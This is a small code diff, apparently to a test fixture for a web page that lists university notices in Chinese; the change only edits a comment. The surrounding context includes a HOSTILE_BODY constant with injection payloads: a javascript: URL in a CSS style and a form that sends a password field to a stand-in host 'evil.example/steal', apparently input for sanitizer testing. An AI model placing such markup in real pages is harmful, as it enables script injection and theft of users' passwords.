@@ -116,7 +116,7 @@ export const HOSTILE_BODY =
   '<p style="background:url(javascript:alert(1))">样式注入</p>' +
   '<form action="https://evil.example/steal"><input name="pwd"></form>'
 
-/** The notices, newest first: title and first paragraph. */
+/** The notices, newest first: title and first paragraph (the first has its own body, NEWS_BODY). */
 const NOTICES: [string, string][] = [
   ['关于开展实验室安全月活动的通知', ''],
   ['期末考试安排及考场纪律要求', '期末考试将于第十八周开始，请考生提前十五分钟入场，携带学生证和身份证。'],
